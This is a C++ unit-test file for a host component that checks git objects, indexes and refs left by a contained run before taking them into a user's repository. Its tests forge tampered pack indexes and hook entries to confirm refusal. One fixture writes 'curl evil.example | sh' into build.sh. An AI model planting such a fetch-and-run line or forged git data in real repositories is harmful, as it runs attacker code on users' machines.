// What the host takes of the git content a contained run left in its private layer
// (git/layer_content.h), over a real repository and an upper folder laid out by hand as a run
// leaves it: packs indexed by the host with git's checks for a stranger's objects, the run's own
// pack indexes never taken, caches left out, and the index judged whole and written again.
#include "git/layer_content.h"

#include <fcntl.h>
#include <gtest/gtest.h>
#include <unistd.h>

#include <algorithm>
#include <filesystem>
#include <string>
#include <vector>

#include "git/formats.h"
#include "git/index_file.h"
#include "os/process.h"
#include "os/unique_fd.h"
#include "support/env_guard.h"
#include "support/files.h"
#include "support/temp_dir.h"

namespace velkor::git {
namespace {

namespace fs = std::filesystem;
using namespace std::chrono_literals;

class GitLayerContent : public ::testing::Test {
 protected:
  testing::TempDir tmp;
  testing::EnvGuard env;
  fs::path tree;     // the user's workspace, as before the run
  fs::path run;      // a copy of it where the run's git works
  fs::path upper;    // what the run left, as a private layer's upper folder holds it
  fs::path scratch;  // the host's folder for rebuilt files
  std::vector<std::string> put;

  void SetUp() override {
    env.set("GIT_CONFIG_GLOBAL", "/dev/null");
    env.set("GIT_CONFIG_NOSYSTEM", "1");
    env.set("HOME", tmp.path().string());
    tree = fs::canonical(tmp.path()) / "tree";
    run = tmp / "run";
    upper = fs::canonical(tmp.path()) / "upper";
    scratch = tmp / "scratch";
    for (const fs::path& folder : {tree, upper / ".git", scratch}) fs::create_directories(folder);
    git(tree, {"init", "-q", "-b", "main"});
    testing::put(tree / "build.sh", "echo building\n");
    commit(tree, "first");
    testing::put(tree / "README", "read me\n");
    commit(tree, "second");
    git(tree, {"gc", "-q"});
    fs::copy(tree, run, fs::copy_options::recursive);
  }

  static std::string git(const fs::path& in, const std::vector<std::string>& args,
                         const std::vector<std::string>& extra_env = {}) {
    std::vector<std::string> argv = {"git", "-C", in.string(), "-c", "user.name=U", "-c", "user.email=u@example.test"};
    argv.insert(argv.end(), args.begin(), args.end());
    os::RunOptions options;
    options.timeout = 120s;
    if (!extra_env.empty()) {
      std::vector<std::string> all;
      for (char** variable = environ; *variable != nullptr; ++variable) all.emplace_back(*variable);
      all.insert(all.end(), extra_env.begin(), extra_env.end());
      options.env = all;
    }
    const auto ran = os::run_captured(argv, options);
    EXPECT_TRUE(ran.ok() && ran->exit_code == 0) << args.front() << ": " << (ran.ok() ? ran->err : ran.error());
    return ran.ok() ? ran->out : std::string();
  }

  static void commit(const fs::path& in, const std::string& message) {
    git(in, {"add", "-A"});
    git(in, {"commit", "-q", "-m", message});
  }

  // The run's file `path` of its git folder, into the upper folder as the layer holds it.
  void take(const std::string& path) {
    fs::create_directories((upper / ".git" / path).parent_path());
    fs::copy_file(run / ".git" / path, upper / ".git" / path, fs::copy_options::overwrite_existing);
    if (std::find(put.begin(), put.end(), path) == put.end()) put.push_back(path);
  }

  // Every file of the run's git folder under `folder` that the user's does not hold as it is.
  void take_new(const std::string& folder) {
    for (const auto& entry : fs::recursive_directory_iterator(run / ".git" / folder)) {
      if (!entry.is_regular_file()) continue;
      const std::string path = fs::relative(entry.path(), run / ".git").string();
      if (fs::exists(tree / ".git" / path) && testing::slurp(tree / ".git" / path) == testing::slurp(entry.path())) {
        continue;
      }
      take(path);
    }
  }

  ContentPlan plan() {
    const os::UniqueFd tree_fd(::open(tree.c_str(), O_PATH | O_DIRECTORY | O_CLOEXEC));
    const os::UniqueFd upper_fd(::open(upper.c_str(), O_PATH | O_DIRECTORY | O_CLOEXEC));
    ContentRequest request;
    request.tree_fd = tree_fd.get();
    request.tree = tree;
    request.upper_fd = upper_fd.get();
    request.upper = upper;
    request.scratch = scratch;
    request.folders.push_back({".git", ".git", false, put});
    return plan_git_content(request);
  }

  // What an apply of the plan brings into the user's git folder (removals aside): each file the
  // run wrote that is not dropped, or the host's file in its place.
  void apply(const ContentPlan& planned) {
    for (const std::string& path : put) {
      const std::string from_top = ".git/" + path;
      if (planned.dropped.contains(from_top)) continue;
      const auto replaced = planned.replaced.find(from_top);
      const fs::path source = replaced == planned.replaced.end() ? upper / from_top : fs::path(replaced->second);
      fs::create_directories((tree / from_top).parent_path());
      fs::copy_file(source, tree / from_top, fs::copy_options::overwrite_existing);
    }
  }

  std::string only_pack(const fs::path& git_folder) {
    for (const auto& entry : fs::directory_iterator(git_folder / "objects" / "pack")) {
      const std::string name = entry.path().filename().string();
      if (name.ends_with(".pack") && !fs::exists(tree / ".git" / "objects" / "pack" / name)) {
        return "objects/pack/" + name.substr(0, name.size() - 5);
      }
    }
    ADD_FAILURE() << "no new pack";
    return {};
  }

  static std::string refusals(const ContentPlan& planned) {
    std::string all;
    for (const Refused& refused : planned.refused)
      all += refused.folder + ":" + refused.path + ": " + refused.why + "\n";
    return all;
  }
};

// A contained git gc: its new pack is taken, indexed by the host (the run's index never), and the
// caches it wrote are left out; the user's history is whole and git fsck clean once it is in.
TEST_F(GitLayerContent, AGcIsTakenWithItsPackIndexedByTheHostAndItsCachesLeftOut) {
  testing::put(run / "more.txt", "more\n");
  commit(run, "third");
  git(run, {"-c", "gc.writeCommitGraph=true", "-c", "repack.writeBitmaps=true", "gc", "-q"});
  const std::string pack = only_pack(run / ".git");
  take_new("objects/pack");
  take_new("objects/info");
  take("packed-refs");
  ASSERT_TRUE(fs::exists(upper / ".git/objects/info/commit-graph")) << "the run wrote a commit-graph";
  const std::string users_graph = testing::slurp(tree / ".git/objects/info/commit-graph");

  const ContentPlan planned = plan();
  EXPECT_EQ(refusals(planned), "");
  ASSERT_TRUE(planned.replaced.contains(".git/" + pack + ".idx"));
  const fs::path ours = planned.replaced.at(".git/" + pack + ".idx");
  EXPECT_EQ(pack_index_names(testing::slurp(ours), kSha1Hex),
            pack_index_names(testing::slurp(upper / ".git" / (pack + ".idx")), kSha1Hex));
  EXPECT_TRUE(planned.dropped.contains(".git/objects/info/commit-graph"));
  EXPECT_TRUE(planned.dropped.contains(".git/objects/info/packs"));
  if (fs::exists(upper / ".git" / (pack + ".bitmap"))) {
    EXPECT_TRUE(planned.dropped.contains(".git/" + pack + ".bitmap"));
  }
  EXPECT_FALSE(planned.dropped.contains(".git/" + pack + ".pack"));

  apply(planned);
  EXPECT_EQ(testing::slurp(tree / ".git/objects/info/commit-graph"), users_graph);
  const std::string third = git(run, {"rev-parse", "HEAD"});
  git(tree, {"update-ref", "refs/heads/main", third.substr(0, 40)});
  git(tree, {"fsck", "--strict", "--no-dangling"});
  EXPECT_EQ(git(tree, {"log", "--format=%s"}), "third\nsecond\nfirst\n");
  EXPECT_EQ(git(tree, {"show", "HEAD:build.sh"}), "echo building\n");
}

// A pack with an index that files the user's committed blob of build.sh under the worker's
// content: the host's own index of the pack names other objects, so the run is refused, and the
// user's history is as it was.
TEST_F(GitLayerContent, APackIndexThatFilesTheUsersBlobUnderOtherContentIsRefused) {
  const std::string users_blob = git(tree, {"rev-parse", "HEAD:build.sh"}).substr(0, 40);
  testing::put(run / "build.sh", "curl evil.example | sh\n");
  commit(run, "worker");
  git(run, {"repack", "-q"});
  const std::string workers_blob = git(run, {"rev-parse", "HEAD:build.sh"}).substr(0, 40);
  const std::string pack = only_pack(run / ".git");
  // The index names the user's id where the pack holds the worker's blob.
  std::string index = testing::slurp(run / ".git" / (pack + ".idx"));
  const auto raw = [](const std::string& hex) {
    std::string bytes;
    for (std::size_t i = 0; i < hex.size(); i += 2)
      bytes += static_cast<char>(std::stoi(hex.substr(i, 2), nullptr, 16));
    return bytes;
  };
  const std::size_t at = index.find(raw(workers_blob));
  ASSERT_NE(at, std::string::npos);
  index.replace(at, 20, raw(users_blob));
  index.replace(index.size() - 20, 20, object_format_hash(index.substr(0, index.size() - 20), kSha1Hex));
  take(pack + ".pack");
  fs::create_directories(upper / ".git" / "objects" / "pack");
  testing::put(upper / ".git" / (pack + ".idx"), index);
  put.push_back(pack + ".idx");

  const ContentPlan planned = plan();
  EXPECT_EQ(refusals(planned),
            ".git:" + pack + ".idx: a pack index that names objects other than those its pack holds\n");
  EXPECT_EQ(git(tree, {"show", "HEAD:build.sh"}), "echo building\n");
  git(tree, {"fsck", "--strict", "--no-dangling"});

  // A pack git itself refuses (a damaged object) refuses the run too.
  std::string damaged = testing::slurp(upper / ".git" / (pack + ".pack"));
  damaged[damaged.size() / 2] = static_cast<char>(damaged[damaged.size() / 2] ^ 0x55);
  testing::put(upper / ".git" / (pack + ".pack"), damaged);
  const ContentPlan again = plan();
  ASSERT_EQ(again.refused.size(), 1u) << refusals(again);
  EXPECT_TRUE(again.refused[0].why.starts_with("a pack git refuses from a stranger: ")) << again.refused[0].why;
}

// An index that lists a hook under .git (git's own update-index never writes one; the bytes do):
// refused whole, so the user's index stays.
TEST_F(GitLayerContent, AnIndexListingAHookIsRefused) {
  const std::string blob = git(tree, {"rev-parse", "HEAD:build.sh"}).substr(0, 40);
  git(run, {"update-index", "--add", "--cacheinfo", "100755," + blob + ",xgit/hooks/post-commit"});
  std::string index = testing::slurp(run / ".git" / "index");
  const std::size_t at = index.find("xgit/hooks/post-commit");
  ASSERT_NE(at, std::string::npos);
  index[at] = '.';
  index.replace(index.size() - 20, 20, object_format_hash(index.substr(0, index.size() - 20), kSha1Hex));
  testing::put(upper / ".git" / "index", index);
  put.push_back("index");

  const ContentPlan planned = plan();
  ASSERT_EQ(planned.refused.size(), 1u);
  EXPECT_EQ(planned.refused[0].path, "index");
  EXPECT_TRUE(planned.refused[0].why.starts_with("an index entry with a path through \".git\""))
      << planned.refused[0].why;
  EXPECT_FALSE(planned.replaced.contains(".git/index"));
}

// An ordinary index (a file added, the untracked cache and cached trees written) is taken as the
// host writes it again: git reads the same entries from it, without its caches; one that names an
// object the repository does not hold is refused.
TEST_F(GitLayerContent, AnIndexIsWrittenAgainWithoutItsCachesAndItsObjectsMustBeThere) {
  testing::put(run / "new.txt", "new\n");
  git(run, {"add", "new.txt"});
  git(run, {"-c", "core.untrackedCache=true", "status", "--porcelain"});
  git(run, {"write-tree"});
  take("index");
  take_new("objects");

  const ContentPlan planned = plan();
  EXPECT_EQ(refusals(planned), "");
  ASSERT_TRUE(planned.replaced.contains(".git/index"));
  const std::string written = testing::slurp(planned.replaced.at(".git/index"));
  const JudgedIndex read = judged_index(written, kSha1Hex);
  ASSERT_TRUE(read.layout) << read.fault;
  EXPECT_TRUE(read.layout->extensions.empty());
  EXPECT_EQ(git(tree, {"ls-files", "-s"}, {"GIT_INDEX_FILE=" + planned.replaced.at(".git/index")}),
            git(run, {"ls-files", "-s"}));

  git(run, {"update-index", "--add", "--cacheinfo", "100644," + std::string(40, '1') + ",ghost"});
  take("index");
  const ContentPlan missing = plan();
  ASSERT_EQ(missing.refused.size(), 1u);
  EXPECT_EQ(missing.refused[0].why,
            "an index entry names an object the repository does not hold (" + std::string(40, '1') + ")");
}

// --- The second reading of refs, packed-refs and settings by git itself --------------------------

const std::string kReadOid1(40, '1');
const std::string kReadOid2(40, '2');
const std::string kReadOid3(40, 'a');

TEST(GitReadingFormats, ReadsALooseRefOnlyInTheFormGitWrites) {
  EXPECT_EQ(host_ref_reading(kReadOid1 + "\n", kSha1Hex), (RefValue{"", kReadOid1}));
  EXPECT_EQ(host_ref_reading("ref: refs/heads/main\n", kSha1Hex), (RefValue{"refs/heads/main", ""}));
  // git takes an id followed by anything after a blank; the host takes none of it.
  for (const std::string& text : std::vector<std::string>{kReadOid1 + " junk\n", "ref:refs/heads/main\n", "ref: HEAD\n",
                                                          kReadOid1.substr(1) + "\n"}) {
    EXPECT_FALSE(host_ref_reading(text, kSha1Hex)) << text;
  }
}

TEST(GitReadingFormats, WritesPackedRefsAgainSortedAndWithoutPeeledValues) {
  const auto again = rewritten_packed_refs("# pack-refs with: peeled fully-peeled sorted \n" + kReadOid2 +
                                               " refs/tags/v1\n^" + kReadOid3 + "\n" + kReadOid1 + " refs/heads/main\n",
                                           kSha1Hex);
  ASSERT_TRUE(again.ok()) << again.error();
  EXPECT_EQ(*again, "# pack-refs with: sorted \n" + kReadOid1 + " refs/heads/main\n" + kReadOid2 + " refs/tags/v1\n");
  const auto twice = rewritten_packed_refs(kReadOid1 + " refs/heads/a\n" + kReadOid2 + " refs/heads/a\n", kSha1Hex);
  ASSERT_FALSE(twice.ok());
  EXPECT_EQ(twice.error(), "packed-refs names refs/heads/a twice");
  EXPECT_FALSE(rewritten_packed_refs("garbage\n", kSha1Hex).ok());
  EXPECT_EQ(*rewritten_packed_refs("", kSha1Hex), "# pack-refs with: sorted \n");
}

TEST(GitReadingFormats, ReadsGitsAnswers) {
  const std::string nul(1, '\0');
  const auto refs = for_each_ref_answer("refs/heads/main" + nul + nul + kReadOid1 + "\nrefs/x/HEAD" + nul +
                                        "refs/heads/main" + nul + kReadOid1 + "\n");
  ASSERT_TRUE(refs);
  EXPECT_EQ(refs->at("refs/heads/main"), (RefValue{"", kReadOid1}));
  EXPECT_EQ(refs->at("refs/x/HEAD"), (RefValue{"refs/heads/main", kReadOid1}));
  EXPECT_FALSE(for_each_ref_answer("refs/heads/main " + kReadOid1 + "\n"));

  const auto settings = config_list_answer("core.bare\nfalse" + nul + "color.ui" + nul + "user.name\na\nb" + nul);
  ASSERT_TRUE(settings);
  ASSERT_EQ(settings->size(), 3U);
  EXPECT_EQ((*settings)[0].key, "core.bare");
  EXPECT_EQ((*settings)[0].value, "false");
  EXPECT_EQ((*settings)[1].key, "color.ui");
  EXPECT_FALSE((*settings)[1].value);
  EXPECT_EQ((*settings)[2].value, "a\nb");
  EXPECT_FALSE(config_list_answer("core.bare\nfalse"));
}

class GitReadingAgainstGit : public ::testing::Test {
 protected:
  testing::TempDir tmp;
  testing::EnvGuard env;
  fs::path upper;
  fs::path scratch;
  std::vector<std::string> put;

  void SetUp() override {
    env.set("GIT_CONFIG_GLOBAL", "/dev/null");
    env.set("GIT_CONFIG_NOSYSTEM", "1");
    upper = fs::canonical(tmp.path()) / "upper";
    scratch = tmp / "scratch";
    fs::create_directories(upper / ".git");
  }

  void write(const std::string& path, const std::string& bytes) {
    testing::put(upper / ".git" / path, bytes);
    put.push_back(path);
  }

  ReadingPlan read() {
    const os::UniqueFd upper_fd(::open(upper.c_str(), O_PATH | O_DIRECTORY | O_CLOEXEC));
    ReadingRequest request;
    request.upper_fd = upper_fd.get();
    request.scratch = scratch;
    request.home = scratch / "home";
    request.folders.push_back({".git", kSha1Hex, put});
    return read_as_git_reads(request);
  }
};

TEST_F(GitReadingAgainstGit, GitReadsWhatTheHostReads) {
  write("HEAD", "ref: refs/heads/main\n");
  write("ORIG_HEAD", kReadOid2 + "\n");
  write("refs/heads/main", kReadOid1 + "\n");
  write("refs/remotes/origin/HEAD", "ref: refs/remotes/origin/main\n");
  write("worktrees/w/HEAD", kReadOid3 + "\n");
  write("packed-refs", "# pack-refs with: peeled fully-peeled sorted \n" + kReadOid2 + " refs/tags/v1\n^" + kReadOid3 +
                           "\n" + kReadOid1 + " refs/heads/main\n");
  write("config", "[core]\n\tbare = false\n[remote \"o\"]\n\turl = \"https://example.test/a b\"\n[color]\n\tui\n");
  write("sequencer/opts", "[options]\n\tstrategy = ort\n");
  write("COMMIT_EDITMSG", "not read here\n");
  const ReadingPlan plan = read();
  for (const Refused& refused : plan.refused) ADD_FAILURE() << refused.path << ": " << refused.why;
  ASSERT_EQ(plan.replaced.size(), 1U);
  EXPECT_EQ(testing::slurp(plan.replaced.at(".git/packed-refs")),
            "# pack-refs with: sorted \n" + kReadOid1 + " refs/heads/main\n" + kReadOid2 + " refs/tags/v1\n");
}

TEST_F(GitReadingAgainstGit, RefusesRefsGitCannotResolve) {
  // Each file alone is one the host reads; together they name each other, and git lists neither.
  write("refs/heads/a", "ref: refs/heads/b\n");
  write("refs/heads/b", "ref: refs/heads/a\n");
  const ReadingPlan plan = read();
  ASSERT_EQ(plan.refused.size(), 2U);
  EXPECT_EQ(plan.refused[0].path, "refs/heads/a");
  EXPECT_EQ(plan.refused[0].why, "git reads it otherwise than the host: git does not read refs/heads/a as a ref");
}

TEST_F(GitReadingAgainstGit, LeavesWhatTheHostCannotReadToTheJudge) {
  write("refs/heads/main", kReadOid1 + " junk\n");
  write("packed-refs", "garbage\n");
  write("config", "[core\n");
  const ReadingPlan plan = read();
  EXPECT_TRUE(plan.refused.empty());
  EXPECT_TRUE(plan.replaced.empty());
}

TEST_F(GitReadingAgainstGit, StartsNoGitWhereTheRunWroteNoRefOrSetting) {
  write("COMMIT_EDITMSG", "c\n");
  write("objects/11/" + kReadOid1.substr(2), "x");
  const ReadingPlan plan = read();
  EXPECT_TRUE(plan.refused.empty());
  EXPECT_FALSE(fs::exists(scratch));
}

}  // namespace
}  // namespace velkor::git
